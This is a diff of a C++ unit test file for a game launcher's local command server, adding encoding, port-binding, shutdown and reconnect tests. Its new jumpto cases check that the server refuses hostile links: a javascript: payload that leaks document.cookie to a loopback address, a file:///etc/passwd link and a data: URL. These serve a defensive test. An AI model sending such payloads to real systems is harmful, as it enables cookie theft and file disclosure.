@@ -5,6 +5,10 @@
 #include <asio.hpp>
 #include <gtest/gtest.h>
 
+#include <condition_variable>
+#include <mutex>
+#include <thread>
+
 #include "commands/command_message.h"
 #include "common/ansi_text.h"
 #include "loopback_client.h"
@@ -43,6 +47,10 @@ struct Case {
   std::u16string exception{};  // the exception line's message, when it fails
   std::optional<std::u16string> navigation{};
   std::optional<Balloon> balloon{};
+  // Sent next on the same connection, and what it brings back (a message
+  // with an odd last byte leaves it in front of these bytes).
+  std::string next{};
+  std::string next_reply{};
 };
 
 // Runs each case on a fresh connection while a bystander connection stays
@@ -69,6 +77,10 @@ void RunCases(ServerRole role, const std::vector<Case>& cases) {
         // without a reply act before the next one is sent.
         if (c.navigation) s.recorder.WaitForNavigations(navigations_before + 1);
         if (c.balloon) s.recorder.WaitForBalloons(balloons_before + 1);
+        if (!c.next.empty()) {
+          client.Send(c.next);
+          EXPECT_EQ(client.Read(c.next_reply.size()), c.next_reply);
+        }
         // Still open and serving: a second message is answered.
         client.Send(Wire(u"check"));
         EXPECT_EQ(client.Read(7), role == ServerRole::Entry ? "count:2" : "count:1");
@@ -108,7 +120,7 @@ void RunCases(ServerRole role, const std::vector<Case>& cases) {
   }
 }
 
-const std::u16string kNoMapping = u"No mapping for the Unicode character exists in the target multi-byte code page";
+const std::u16string kJumptoRefused = u"jumpto refused: not an http: or https: address";
 
 TEST(CommandServer, EntryServerCases) {
   RunCases(ServerRole::Entry,
@@ -118,13 +130,23 @@ TEST(CommandServer, EntryServerCases) {
                {"policy request in UTF-16LE", Wire(u"<policy-file-request/>"), kEchoPrefix + "<policy-file-request/>"},
                {"check after blanks, with items", Wire(u"  check#a b"), "count:2"},
                {"Check is not check", Wire(u"Check"), kEchoPrefix + "Check"},
-               {"check as five ASCII bytes", "check", ToAnsi(u"服务器：" + FromUtf16Le("check"))},
+               // "ch" and "ec" read as U+6863 U+6365, GBK B5 B5 92 CC; the odd "k"
+               // waits for the next byte and makes "k" with it.
+               {"check as five ASCII bytes", "check", kEchoPrefix + "\xB5\xB5\x92\xCC", false, u"", std::nullopt,
+                std::nullopt, std::string("\0", 1), kEchoPrefix + "k"},
                {"two checks in one send", Wire(u"check") + Wire(u"check"), kEchoPrefix + "checkcheck"},
                {"showTip is echoed here", Wire(u"showTip#t#x#1"), kEchoPrefix + "showTip#t#x#1"},
                {"jumpto with a launch link", Wire(u"jumpto#client://loadgame|http://game/play"), "", false, u"",
                 u"http://game/play"},
-               {"jumpto with three characters", Wire(u"jumpto#abc"), "", false, u"", u""},
-               {"one-byte message", "x", "", true, kNoMapping},
+               {"jumpto with an https link", Wire(u"jumpto#client://loadgame|HTTPS://game/"), "", false, u"",
+                u"HTTPS://game/"},
+               {"jumpto with three characters", Wire(u"jumpto#abc"), "", true, kJumptoRefused},
+               {"jumpto with a script", Wire(u"jumpto#\"xxxxxxxxxxxxxxxxxxjavascript:void(new Image().src='http://127.0.0.1:9/leak-'+document.cookie)\""),
+                "", true, kJumptoRefused},
+               {"jumpto with a file", Wire(u"jumpto#client://loadgame|file:///etc/passwd"), "", true, kJumptoRefused},
+               {"jumpto with data", Wire(u"jumpto#client://loadgame|data:text/html,x"), "", true, kJumptoRefused},
+               {"one-byte message", "x", "", false, u"", std::nullopt, std::nullopt, std::string("\0", 1),
+                kEchoPrefix + "x"},
                {"blanks only", Wire(u"   "), "", true, u"List index out of bounds (0)"},
                {"leading zero character", Wire(std::u16string(u"\0check", 6)), "", true,
                 u"List index out of bounds (0)"},
@@ -148,7 +170,8 @@ TEST(CommandServer, GameServerCases) {
                {"showTip missing text", Wire(u"showTip#t"), "", true, u"List index out of bounds (2)"},
                {"showTip letter icon", Wire(u"showTip#t#x#A"), "", true, u"'A' is not a valid integer value"},
                {"showTip empty icon", Wire(u"showTip#t#x#"), "", true, u"'' is not a valid integer value"},
-               {"one-byte message", "\x01", "", true, kNoMapping},
+               {"one-byte message", "y", "", false, u"", std::nullopt, std::nullopt, std::string("\0", 1),
+                kEchoPrefix + "y"},
            });
 }
 
@@ -224,46 +247,56 @@ TEST(CommandServer, GameServerClosesASecondClientAtOnce) {
   EXPECT_EQ(s.recorder.Lines().size(), 2u);
 }
 
-TEST(CommandServer, TakenEntryPortClimbsToTheNext) {
-  // Hold the lowest free port from 3581 on, as another launcher would.
+// True when nothing holds `port` on the loopback address at this moment.
+bool PortIsFree(std::uint16_t port) {
   asio::io_context io;
-  asio::ip::tcp::acceptor blocker(io);
-  std::uint16_t held = 3581;
-  for (;; ++held) {
-    asio::error_code ec;
-    blocker.open(asio::ip::tcp::v4());
-    blocker.bind({asio::ip::make_address_v4("127.0.0.1"), held}, ec);
-    if (!ec) blocker.listen(asio::socket_base::max_listen_connections, ec);
-    if (!ec) break;
-    blocker.close();
-    ASSERT_LT(held, 3700) << "no free port near 3581";
+  asio::ip::tcp::acceptor probe(io);
+  asio::error_code ec;
+  probe.open(asio::ip::tcp::v4(), ec);
+  if (!ec) probe.bind({asio::ip::make_address_v4("127.0.0.1"), port}, ec);
+  return !ec;
+}
+
+TEST(CommandServer, TakenPortClimbsToExactlyTheNext) {
+  // Hold a port the system hands out (from the ephemeral range, which no
+  // other test names), as another launcher would hold 3581, with the port
+  // above it free.
+  asio::io_context io;
+  std::optional<asio::ip::tcp::acceptor> blocker;
+  std::uint16_t held = 0;
+  for (int attempt = 0; attempt < 50 && held == 0; ++attempt) {
+    blocker.emplace(io, asio::ip::tcp::endpoint(asio::ip::make_address_v4("127.0.0.1"), 0));
+    const std::uint16_t candidate = blocker->local_endpoint().port();
+    if (candidate < 65535 && PortIsFree(static_cast<std::uint16_t>(candidate + 1))) held = candidate;
   }
+  ASSERT_NE(held, 0) << "no held port with a free one above it";
   std::uint16_t port = held;
   Recorder recorder;
   CommandServer server(ServerRole::Entry, port, recorder.Events());
   server.Start();
   ASSERT_TRUE(server.Active());
-  // The next port, unless a parallel process holds that one as well.
-  EXPECT_GT(port, held);
+  EXPECT_EQ(port, held + 1);
   EXPECT_EQ(server.Port(), port);
-  EXPECT_TRUE(recorder.Lines().empty());  // a failed bind writes no line
+  EXPECT_TRUE(recorder.Lines().empty());  // a taken port writes no line
   LoopbackClient client(port);
   client.Send(Wire(u"check"));
   EXPECT_EQ(client.Read(7), "count:1");
 }
 
-TEST(CommandServer, ClimbIsBoundedWhenNothingBinds) {
+TEST(CommandServer, OtherBindErrorIsOneLineWithoutClimbAndTheNextStartTriesAgain) {
   std::uint16_t port = 40000;
   Recorder recorder;
-  // An address no interface has: every port fails.
-  CommandServer server(ServerRole::Game, port, recorder.Events(), "192.0.2.1");
-  server.Start();
-  EXPECT_FALSE(server.Active());
-  EXPECT_EQ(port, 40000);  // one full pass over the ports
-  const auto lines = recorder.Lines();
-  ASSERT_EQ(lines.size(), 1u);
-  EXPECT_TRUE(lines[0].starts_with(kListenException));
-  EXPECT_GT(lines[0].size(), kListenException.size());
+  // An address no interface has: the bind fails, but not for a taken port.
+  CommandServer server(ServerRole::Game, port, recorder.Events(), {.bind_address = "192.0.2.1"});
+  for (std::size_t start = 1; start <= 2; ++start) {
+    server.Start();
+    EXPECT_FALSE(server.Active());
+    EXPECT_EQ(port, 40000);  // no climb
+    const auto lines = recorder.Lines();
+    ASSERT_EQ(lines.size(), start);
+    EXPECT_TRUE(lines.back().starts_with(kListenException));
+    EXPECT_GT(lines.back().size(), kListenException.size());
+  }
   server.Stop();  // inactive: nothing to do
 }
 
@@ -298,11 +331,11 @@ TEST(CommandServer, StopClosesEveryConnectionWithOneDisconnectLineEach) {
   for (auto& client : clients) EXPECT_EQ(client->ReadUntilClosed(), "");
 }
 
-TEST(CommandServer, StopWaitsForASlowCallback) {
+TEST(CommandServer, StopWaitsForConnectionThreadsBeforeReturning) {
   std::uint16_t port = 0;
   std::mutex mutex;
   std::condition_variable cv;
-  bool entered = false, stopping = false, released = false, finished = false;
+  bool entered = false, released = false, finished = false, stop_returned = false;
   CommandServerEvents events;
   events.navigate = [&](std::u16string) {
     std::unique_lock lock(mutex);
@@ -315,27 +348,54 @@ TEST(CommandServer, StopWaitsForASlowCallback) {
   CommandServer server(ServerRole::Entry, port, events);
   server.Start();
   LoopbackClient client(server.Port());
-  client.Send(Wire(u"jumpto#client://loadgame|x"));
+  client.Send(Wire(u"jumpto#client://loadgame|http://game/"));
   {
     std::unique_lock lock(mutex);
     ASSERT_TRUE(cv.wait_for(lock, testing::kGuard, [&] { return entered; }));
   }
-  // The callback is held until the stop has been called.
+  // The callback is held until the stop has begun (the client sees its
+  // connection shut), and a while longer: a stop that left the thread
+  // running would return in that while.
+  bool returned_before_release = false;
   std::thread release([&] {
+    EXPECT_EQ(client.ReadUntilClosed(), "");
     std::unique_lock lock(mutex);
-    cv.wait(lock, [&] { return stopping; });
+    returned_before_release = cv.wait_for(lock, std::chrono::milliseconds(500), [&] { return stop_returned; });
     released = true;
     cv.notify_all();
   });
+  server.Stop();
   {
     std::lock_guard lock(mutex);
-    stopping = true;
+    stop_returned = true;
     cv.notify_all();
   }
-  server.Stop();  // returns only after the callback's thread has ended
   release.join();
   std::lock_guard lock(mutex);
+  EXPECT_FALSE(returned_before_release);
   EXPECT_TRUE(finished);
+}
+
+TEST(CommandServer, GameServerServesAReconnectRightAfterAClose) {
+  Served s(ServerRole::Game);
+  constexpr int kRounds = 100;
+  const std::string policy_request("<policy-file-request/>\0", 23);
+  int served_after_policy = 0, served_after_close = 0;
+  // As a page's socket does: fetch the policy (the server closes after it),
+  // read to the end and connect again at once.
+  for (int round = 0; round < kRounds; ++round) {
+    LoopbackClient client(s.server.Port());
+    client.Send(policy_request);
+    served_after_policy += client.ReadUntilClosed() == kPolicyText ? 1 : 0;
+  }
+  // The client closes and connects again at once.
+  for (int round = 0; round < kRounds; ++round) {
+    LoopbackClient client(s.server.Port());
+    client.Send(Wire(u"check"));
+    served_after_close += client.ReadUpTo(7) == "count:1" ? 1 : 0;
+  }
+  EXPECT_EQ(served_after_policy, kRounds);
+  EXPECT_EQ(served_after_close, kRounds);
 }
 
 }  // namespace
